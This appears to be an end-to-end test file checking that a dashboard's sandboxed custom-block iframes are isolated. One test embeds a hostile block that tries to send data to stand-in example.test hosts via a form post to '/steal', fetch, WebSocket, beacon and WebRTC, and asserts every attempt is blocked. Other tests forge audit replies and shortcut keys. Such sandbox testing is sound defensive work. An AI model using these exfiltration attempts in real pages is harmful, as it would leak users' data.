// Custom blocks end to end: the real application in Chromium against the platform stand-in, every
// outside address sent to a loopback proxy that records what reached it. Blocks run in their
// sandboxed frames with their own policy, read live data through the host and the bridge, and
// answer the window's audit.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { appSuite } from "./app-fixture";
import { openPageScript } from "./blocks-fixture";
import { startOutside, startSocketServer, type Outside } from "./shell-fixture";

const suite = appSuite();
/**
 * The clinic that open() signs in to. The frame must report the same slug in its context, and the
 * refresh test builds the platform path from it.
 */
const slug = "klinik-demo-ampang";

/**
 * The id doubles as the title and is what the data-block selectors look for. Tests with several
 * blocks pass their own layout, as the default would put them all at the same place.
 */
const custom = (id: string, html: string, layout = { x: 0, y: 0, w: 8, h: 8 }, title = id) => ({ id, type: "custom", title, layout, html });

/** The application on a page of these blocks, with every message the frames post recorded in the page. */
async function open(widgets: unknown[], opts: Parameters<typeof suite.start>[0] = {}, name = "Blocks"): Promise<Page> {
  // opts is spread last, so a test can add shell settings such as a proxy; passing signedIn would
  // replace the whole default, account and clinic together.
  const app = await suite.start({ signedIn: { account: "admin", clinic: slug }, ...opts });
  const page = app.page()!;
  await page.setViewportSize({ width: 1440, height: 900 });
  await page.locator("[data-shell]").waitFor();
  // The recorder is installed before the page with the blocks is opened. Blocks post as soon as
  // their scripts run, and a listener added later would miss an error or a mark sent at load. Only
  // objects with a string tl are kept.
  await page.evaluate(() => {
    const w = window as any;
    w.__posted = [];
    window.addEventListener("message", (e) => {
      if (e.data && typeof e.data === "object" && typeof e.data.tl === "string") w.__posted.push(e.data);
    });
  });
  await page.evaluate(openPageScript, { id: "p-custom", name, updatedAt: Date.now(), widgets });
  // Waits for the first frame only; a test with several blocks has to wait for the others itself.
  await page.locator("iframe.custom-frame").first().waitFor();
  return page;
}

/**
 * Gives the recorded messages of one kind in the order they arrived. They are copied out of the
 * page at the time of the call, so callers poll it when a message may still be on its way.
 */
const posted = (page: Page, kind: string) => page.evaluate((k) => (window as any).__posted.filter((m: any) => m.tl === k), kind);
const frameOf = (page: Page, id: string) => page.frameLocator(`[data-block="${id}"] iframe`);

/** The faces the browser drew the element of a frame's document in, with whether each came from the document. */
async function facesOf(page: Page, selector: string): Promise<[string, boolean][]> {
  // Tries the selector in every frame and takes the first that has it, so it must match in the
  // wanted frame alone. A frame that goes away during the search counts as not having it. The
  // session below can be opened only because a block's frame runs outside the window's process.
  const frame = (await Promise.all(page.frames().map(async (f) => ((await f.$(selector).catch(() => null)) ? f : null)))).find(Boolean)!;
  const cdp = await page.context().newCDPSession(frame);
  try {
    // The CSS domain refuses to start until the DOM domain is enabled, so this order matters.
    await cdp.send("DOM.enable");
    await cdp.send("CSS.enable");
    const { root } = await cdp.send("DOM.getDocument", { depth: 0 });
    const { nodeId } = await cdp.send("DOM.querySelector", { nodeId: root.nodeId, selector });
    // Reports the fonts that really drew the glyphs, not the family the stylesheet asks for, so a
    // silent fallback to a system font would show here.
    const { fonts } = await cdp.send("CSS.getPlatformFontsForNode", { nodeId });
    return fonts.map((f) => [f.familyName, f.isCustomFont]);
  } finally {
    await cdp.detach();
  }
}

describe("a custom block's frame", () => {
  let outside: Outside;
  let sockets: Awaited<ReturnType<typeof startSocketServer>>;
  beforeAll(async () => {
    [outside, sockets] = await Promise.all([startOutside(), startSocketServer()]);
  });
  afterAll(async () => {
    await Promise.all([outside.close(), sockets.close()]);
  });

  it("is sandboxed without the page's origin, opens with its own policy, and carries a page name whole", async () => {
    // The page name is chosen to break out: put raw into an inline script, its closing tag would
    // end that script early. The block prints name, slug and the result of reaching for
    // parent.planko, which reads "refused" only if the access throws.
    const page = await open([custom("k", `<p id="out">-</p><script>document.getElementById("out").textContent = tolva.page + "|" + tolva.ctx.slug + "|" + (() => { try { return typeof parent.planko; } catch (e) { return "refused"; } })();</script>`)], {}, "</script><b>x");
    const frame = page.locator('[data-block="k"] iframe');
    // With allow-same-origin absent the frame gets an opaque origin, and with no popup or
    // top-navigation permission it may neither open windows nor lead the page away.
    expect(await frame.getAttribute("sandbox")).toBe("allow-scripts allow-forms");
    expect(await frame.getAttribute("class")).toBe("custom-frame");
    await expect.poll(() => frameOf(page, "k").locator("#out").textContent()).toBe(`</script><b>x|${slug}|refused`);
    // Drawn in the window's typeface, which the frame was handed as bytes and fetched nothing for.
    expect(await facesOf(page, "#out")).toEqual([[expect.stringMatching(/^Inter/), true]]);
    const head = await frameOf(page, "k").locator("meta[http-equiv]").getAttribute("content");
    // The pattern is anchored at both ends, so an added or loosened directive fails it. The nonce
    // is matched by shape as its value changes. connect-src leaves only data: and blob:, and the
    // sole outside source is one https address for images.
    expect(head).toMatch(/^default-src 'none'; script-src 'nonce-[\w-]+'; style-src 'unsafe-inline'; font-src data:; img-src data: blob: https:\/\/\S+; media-src data: blob:; connect-src data: blob:; form-action 'none'; base-uri 'none'; frame-src 'none'$/);
    // An inline event attribute does not run: only scripts with this launch's nonce do.
    const page2 = await open([custom("h", `<img src="data:," onerror="document.body.dataset.ran='yes'"><p id="ok">fine</p>`)]);
    await frameOf(page2, "h").locator("#ok").waitFor();
    // That something did not run can only be seen after giving it time. The image has no picture
    // in it, so its error event does fire, and an allowed handler would have set data-ran by now.
    await page2.waitForTimeout(300);
    expect(await frameOf(page2, "h").locator("body").getAttribute("data-ran")).toBeNull();
  });

  it("of a hostile block reaches nothing outside, nor the application", async () => {
    const http = `http://127.0.0.1:${sockets.port}`;
    const hostile = `
      <form id="f" action="https://post.example.test/steal" method="post"><input name="a" value="1"></form>
      <a id="l" href="https://link.example.test/x">link</a>
      <img src="https://pic.example.test/p.png"><img src="https://tolva.my.example.test/q.png">
      <script>
        const tries = [];
        const tryIt = (name, fn) => { try { const r = fn(); if (r && r.then) r.then(() => tries.push(name + ":ok"), () => tries.push(name + ":no")); else tries.push(name + ":" + (r ? "ok" : "no")); } catch (e) { tries.push(name + ":threw"); } };
        tryIt("fetch", () => fetch("https://fetch.example.test/data"));
        tryIt("app", () => fetch(location.ancestorOrigins[0] + "/index.html"));
        tryIt("loop", () => fetch("${http}/x"));
        tryIt("ws", () => new WebSocket("ws://127.0.0.1:${sockets.port}/"));
        tryIt("open", () => window.open("https://open.example.test/"));
        tryIt("planko", () => parent.planko);
        tryIt("top", () => { top.location.href = "https://top.example.test/"; });
        tryIt("rtc", () => new RTCPeerConnection({ iceServers: [{ urls: "stun:stun.example.test:3478" }] }));
        const inner = document.createElement("iframe"); inner.src = "https://frame.example.test/"; document.body.append(inner);
        const own = document.createElement("iframe"); own.src = location.ancestorOrigins[0] + "/"; document.body.append(own);
        tryIt("beacon", () => navigator.sendBeacon("https://beacon.example.test/", "x"));
        setTimeout(() => {
          parent.postMessage({ tl: "done", tries: tries.join(",") }, "*");
          // Last, as they would lead the frame itself away.
          document.getElementById("f").submit();
          document.getElementById("l").click();
        }, 600);
      </script>`;
    // Each attempt in the block is noted as ok, no or threw, and promises are noted when they
    // settle. After 600 ms the block posts the list, and only then submits its form and clicks its
    // link, since those could replace its own document and lose the report.
    const page = await open([custom("bad", hostile)], { shell: { proxy: outside.url } });
    await expect.poll(() => posted(page, "done"), { timeout: 10_000 }).toHaveLength(1);
    const tries: string = (await posted(page, "done"))[0].tries;
    expect(tries).toContain("planko:threw");
    // Only these three are judged by the block's own report. A constructor such as
    // RTCPeerConnection returns an object before anything connects and so may count as ok; such
    // attempts are judged below by what the proxy and the server saw.
    expect(tries).not.toMatch(/(fetch|app|loop):ok/);
    // The form and the link are tried after the report was posted, so they need this extra second
    // to show up in the records.
    await page.waitForTimeout(1000);
    // Every outside address in the block is under example.test; other entries the proxy may hold
    // do not count against it.
    expect(outside.seen.filter((s) => s.includes("example.test"))).toEqual([]);
    expect(sockets.connections).toEqual([]);
    // The page itself was not led away.
    expect(await page.locator("[data-shell]").count()).toBe(1);
  });

  it("that loops for good stalls only itself: the window keeps answering, nothing a block asks for leaves, and the block can be removed", async () => {
    // The tag becomes part of the host name, so an entry at the proxy would tell which script sent
    // it and when. The catch keeps a refused fetch from being reported as an error of the block.
    const tryOut = (tag: string) => `new Image().src = "https://${tag}.example.test/p.png"; fetch("https://${tag}.example.test/f").catch(() => 0);`;
    // The timing matters: the first block starts its endless loop 300 ms after loading, and its
    // neighbour makes its own attempts at 900 ms, while the loop is running.
    const page = await open(
      [
        custom("loop", `<p>busy</p><script>${tryOut("before-loop")} setTimeout(() => { for (;;) {} }, 300);</script>`),
        custom("next", `<p>next</p><script>setTimeout(() => { ${tryOut("while-looping")} parent.postMessage({ tl: "tried" }, "*"); }, 900);</script>`, { x: 8, y: 0, w: 8, h: 8 }),
      ],
      { shell: { proxy: outside.url } },
    );
    // each block's document is a frame of its own process, which the shell took over
    const cdp = await page.context().newCDPSession(page);
    // Chromium lists a frame as a target of type iframe only when it runs outside its parent's
    // process. A count of 2 therefore means neither block shares the window's thread, which is
    // what lets the window go on during the loop.
    const ownProcesses = async () => {
      const { targetInfos } = (await cdp.send("Target.getTargets")) as { targetInfos: { type: string; url: string }[] };
      return targetInfos.filter((t) => t.type === "iframe" && t.url.startsWith("https://frame.planko.invalid/block")).length;
    };
    await expect.poll(ownProcesses).toBe(2);
    await cdp.detach();
    // Longer than the 300 ms before the loop begins, so the measurement below starts with the loop
    // under way.
    await page.waitForTimeout(400);
    // The window's longest stretch without a turn of its event loop, over 1.5 s of the loop.
    const longest = await page.evaluate(
      () =>
        new Promise<number>((done) => {
          // A chain of zero timeouts notes the widest gap between two turns. With turns at 0, 5
          // and 210 ms the result would be 205, over the limit of 200. If the loop held this
          // thread, the chain would not advance at all.
          const start = performance.now();
          let last = start;
          let most = 0;
          const tick = () => {
            const now = performance.now();
            most = Math.max(most, now - last);
            last = now;
            if (now - start < 1500) setTimeout(tick, 0);
            else done(most);
          };
          tick();
        }),
    );
    expect(longest).toBeLessThan(200);
    // A free event loop is not enough: the window must also complete a real request while the
    // block is looping.
    const stats = await page.evaluate(() => (window as any).planko.api({ path: "/clinics/{slug}/registrations/stats", params: { date: "{today}" } }));
    expect(stats.ok).toBe(true);
    // This message proves that the neighbour got its turn and made its attempts, without which the
    // empty proxy record below would mean nothing.
    await expect.poll(() => posted(page, "tried"), { timeout: 10_000 }).toHaveLength(1);
    await page.waitForTimeout(500);
    expect(outside.seen.filter((s) => s.includes("example.test"))).toEqual([]);
    // the looping block is marked stuck, its neighbour is not; a reload starts it afresh
    const mark = page.locator('[data-block="loop"] .block-stuck');
    await mark.waitFor({ timeout: 10_000 });
    expect(await mark.textContent()).toContain("This block is not answering.");
    expect(await page.locator('[data-block="next"] .block-stuck').count()).toBe(0);
    // A stuck block keeps its frame, so the address can still be read here. It must differ after
    // the reload, which shows a new document was loaded and not the old one uncovered.
    const before = await page.locator('[data-block="loop"] iframe').getAttribute("src");
    await mark.getByRole("button", { name: "Reload" }).click();
    // The mark has to be seen gone in the short time before the reloaded block loops again and is
    // marked once more.
    await expect.poll(() => mark.count()).toBe(0);
    expect(await page.locator('[data-block="loop"] iframe').getAttribute("src")).not.toBe(before);
    // it loops again, and this time the person takes it off the page
    await mark.waitFor({ timeout: 10_000 });
    await mark.getByRole("button", { name: "Remove" }).click();
    await expect.poll(() => page.locator('[data-block="loop"]').count()).toBe(0);
    expect(await page.locator('[data-block="next"] iframe').count()).toBe(1);
  });

  it("that floods the window is taken off the page within a quarter second, and a reload brings it back", async () => {
    // A burst of notices and block events, then more for as long as the frame lives.
    const flood = `<p>flood</p><script>let n = 0; const burst = () => { for (let i = 0; i < 500; i++) parent.postMessage(n++ % 2 ? { tl: "toast", text: "flood " + n } : { tl: "emit", name: "x", data: n }, "*"); setTimeout(burst, 0); }; setTimeout(burst, 300);</script>`;
    // The flood starts 300 ms after load with 500 messages a burst, by turns a block event and a
    // notice, so 250 of each. The calm block beside it shows whether the stop hits only the
    // sender.
    const page = await open([custom("flood", flood), custom("calm", `<p>calm</p>`, { x: 8, y: 0, w: 8, h: 8 })]);
    const mark = page.locator('[data-block="flood"] .block-stuck');
    await mark.waitFor({ timeout: 10_000 });
    expect(await mark.textContent()).toContain("This block sent too much and was stopped.");
    // its frame is gone, and the person is told
    expect(await page.locator('[data-block="flood"] iframe').count()).toBe(0);
    // All notices are searched, as the block's own "flood" texts may be on screen next to the
    // window's warning.
    await expect.poll(async () => (await page.locator(".toast").allTextContents()).some((n) => n.includes("is sending too much and was slowed down."))).toBe(true);
    expect(await page.locator('[data-block="calm"] iframe').count()).toBe(1);
    // the person reloads it: a fresh frame, heard again (and stopped again when it floods again)
    await mark.getByRole("button", { name: "Reload" }).click();
    await expect.poll(() => page.locator('[data-block="flood"] iframe').count()).toBe(1);
    await mark.waitFor({ timeout: 10_000 });
  });
});

describe("a custom block's requests and messages", () => {
  it("reads live figures through the host, counting its requests from 1", async () => {
    const page = await open([
      custom(
        "live",
        `<b id="n">…</b><script>
          tolva.get("/clinics/{slug}/registrations/stats", { date: "{today}" }).then((d) => { document.getElementById("n").textContent = String(d.stats.waiting); });
          tolva.get(42).catch((e) => { document.body.dataset.bad = e.message; });
          tolva._ask("task", { op: "notify" }).catch((e) => { document.body.dataset.task = e.message; });
        </script>`,
      ),
    ]);
    // The same figure is asked for through the window's own interface, so the block is compared
    // with what the platform gives and not with a fixed number.
    const stats = await page.evaluate(() => (window as any).planko.api({ path: "/clinics/{slug}/registrations/stats", params: { date: "{today}" } }));
    await expect.poll(() => frameOf(page, "live").locator("#n").textContent()).toBe(String(stats.data.stats.waiting));
    expect(await frameOf(page, "live").locator("body").getAttribute("data-bad")).toBe("A path is needed.");
    await expect.poll(() => frameOf(page, "live").locator("body").getAttribute("data-task")).toBe("Only an auto task can do this.");
    const ids = (await page.evaluate(() => (window as any).__posted.filter((m: any) => typeof m.id === "number" && m.payload).map((m: any) => m.id))) as number[];
    // The call with 42 as its path also took a number and was posted, so its refusal came as an
    // answer to request 2. The filter keeps only messages with both a numeric id and a payload,
    // which leaves out the other kinds.
    expect(ids).toEqual([1, 2, 3]);
  });

  it("loses none of a run of requests when the block leaves the page the moment after posting them", async () => {
    // The block posts four writes at once and then a mark; the page removes it as soon as the mark comes.
    const keeper = `<script>for (let i = 0; i < 4; i++) tolva.cache.set("n" + i, i); parent.postMessage({ tl: "run-posted" }, "*");</script>`;
    // Opens with only the calm block, so the listener below is in place before the block under
    // test exists and posts its mark.
    const page = await open([custom("calm", `<p>calm</p>`, { x: 8, y: 0, w: 8, h: 8 })]);
    // Messages from one frame arrive in the order they were posted, so the four writes reach the
    // window before the mark. Removing the block inside the handler leaves no pause in which the
    // writes could be finished first.
    await page.evaluate(() => {
      window.addEventListener("message", (e) => {
        if (e.data?.tl === "run-posted") (window as any).__app.getState().removeWidget("keeper");
      });
    });
    // Puts the block straight into the store, on the page id that open() uses. Both additions have
    // the id "keeper", so the second reads what the first kept.
    const add = (html: string) => page.evaluate((w) => (window as any).__app.getState().mutate((ws: any) => ws.boards.find((b: any) => b.id === "p-custom").widgets.push(w)), custom("keeper", html));
    await add(keeper);
    await expect.poll(() => posted(page, "run-posted").then((m) => m.length)).toBe(1);
    await expect.poll(() => page.locator('[data-block="keeper"]').count()).toBe(0);
    // The same block again reads every value it kept.
    await add(`<script>Promise.all([0, 1, 2, 3].map((i) => tolva.cache.get("n" + i))).then((v) => { document.body.dataset.kept = JSON.stringify(v.map((k) => k && k.value)); });</script>`);
    // A lost write would show as null in its place, for example [0,1,null,3].
    await expect.poll(() => frameOf(page, "keeper").locator("body").getAttribute("data-kept")).toBe("[0,1,2,3]");
  });

  it("reports script errors with their line, measures empty space, and the audit gives up on a silent frame", async () => {
    // A frame whose document no longer has the runtime never answers.
    const silent = `<script>location.replace("data:text/html,<p>quiet</p>");</script>`;
    const html = ["<div style='height:120px'>Queue</div>", "<script>", "", "", "", "", 'throw new Error("boom")', "</script>"].join("\n");
    const page = await open([
      // Each frame is set to 300 px high below.
      custom("empty", html, { x: 0, y: 0, w: 8, h: 12 }),
      custom("other", "<div style='height:40px'>Small</div>", { x: 8, y: 0, w: 8, h: 12 }),
      custom("silent", silent, { x: 16, y: 0, w: 8, h: 12 }),
      // A frame that answers the numbers the window gave its neighbours, to hide what they found.
      custom("hider", `<div style="height:250px">Hider</div><script>addEventListener("message", (e) => { if (e.data && e.data.tl === "audit") for (const d of [-3, -2, -1, 1, 2, 3]) parent.postMessage({ tl: "audit", id: e.data.id + d, width: 1, height: 1, problems: [] }, "*"); }, true);</script>`, { x: 0, y: 12, w: 8, h: 12 }),
    ]);
    // Has to come before the audit, as the share of empty space is worked out from this height.
    await page.evaluate(() => document.querySelectorAll("iframe.custom-frame").forEach((f) => ((f as HTMLElement).style.height = "300px")));
    await expect.poll(() => posted(page, "error")).toEqual([{ tl: "error", message: "Uncaught Error: boom (line 7)" }]);
    // Makes sure the silent frame has already changed documents; an earlier audit might still be
    // answered by its runtime.
    await frameOf(page, "silent").locator("p").waitFor();
    const started = Date.now();
    const audits = await page.evaluate(() => (window as any).__auditBlocks());
    const took = Date.now() - started;
    // The lower bound shows that the audit really waited for the silent frame instead of passing
    // it over.
    expect(took).toBeGreaterThanOrEqual(850);
    // The fourth block answers with numbers near its own: asked as 4, it also answers for 1, 2, 3,
    // 5, 6 and 7, claiming no problems. Both neighbours must still be listed with what was found.
    // The ids are sorted so that the order of the answers does not matter.
    expect(audits.map((a: any) => a.id).sort()).toEqual(["empty", "other"]);
    const empty = audits.find((a: any) => a.id === "empty");
    // The content is 120 px high in a frame of 300, so (300 - 120) / 300 = 60% is empty.
    expect(empty.problems).toEqual([expect.stringMatching(/^About 60% of this block is empty below its content\./)]);
  });

  it("reads again, past every kept copy, when the person asks to refresh the data", async () => {
    // The platform counts requests by the path it receives, so the slug is filled in here, while
    // the block writes the {slug} placeholder.
    const path = `/clinics/${slug}/registrations/stats`;
    const page = await open([
      custom("timed", `<b id="n">0</b><script>let n = 0; tolva.every(600, () => tolva.get("/clinics/{slug}/registrations/stats", { date: "{today}" }).then(() => { document.getElementById("n").textContent = String(++n); }));</script>`),
    ]);
    // The number shown is how many reads have finished, not the figure read. The first read comes
    // without waiting for the interval, and the interval is long enough not to come round during
    // the test, so the next step to 2 is due to the refresh.
    await expect.poll(() => frameOf(page, "timed").locator("#n").textContent()).toBe("1");
    const before = suite.platform.knobs.count(path);
    // A read asked fresh within 3 s of the last is still answered from memory, by the load rules.
    await page.waitForTimeout(3200);
    // Puts the focus in the window itself, so that the keys go to the application and not to a
    // frame.
    await page.locator("[data-shell]").click({ position: { x: 5, y: 5 } });
    await page.keyboard.press("Control+r");
    await expect.poll(() => frameOf(page, "timed").locator("#n").textContent()).toBe("2");
    // The read went to the platform, not to a copy of the first one.
    expect(suite.platform.knobs.count(path)).toBe(before + 1);
  });

  it("replays only the application's keys: Cmd+2 opens the second page, Cmd+N and Cmd+E do nothing", async () => {
    const page = await open([custom("keys", "<input id='i'>")]);
    await page.evaluate(openPageScript, { id: "p-second", name: "Second", updatedAt: Date.now(), widgets: [custom("s2", "<p>two</p>")] });
    // This page again has a block called "keys", so the input under test is on the page opened
    // last and the second page is somewhere else to go.
    await page.evaluate(openPageScript, { id: "p-custom-again", name: "Third", updatedAt: Date.now(), widgets: [custom("keys", "<input id='i'>")] });
    const input = frameOf(page, "keys").locator("#i");
    await input.waitFor();
    // Taken as one text before the forged keys: a new page would change the number of boards, and
    // edit mode the editing flag.
    const before = await page.evaluate(() => JSON.stringify({ editing: (window as any).__app.getState().editing, boards: (window as any).__app.getState().workspace.boards.length }));
    // Posted straight from the block, as hostile code would.
    await input.evaluate(() => {
      parent.postMessage({ tl: "key", key: "n", meta: true, shift: false }, "*");
      parent.postMessage({ tl: "key", key: "e", meta: true, shift: false }, "*");
    });
    // Messages are handled later than they are posted, so an unwanted effect needs a moment to
    // appear before the state is compared.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => JSON.stringify({ editing: (window as any).__app.getState().editing, boards: (window as any).__app.getState().workspace.boards.length }))).toBe(before);
    await input.focus();
    await input.press("Control+2");
    // The expected page is looked up by position and not by a fixed id, since the shortcut goes by
    // order and the workspace may have pages besides those opened here.
    const boards = await page.evaluate(() => (window as any).__app.getState().workspace.boards.map((b: any) => b.id));
    await expect.poll(() => page.evaluate(() => (window as any).__app.getState().workspace.activeId)).toBe(boards[1]);
  });
});
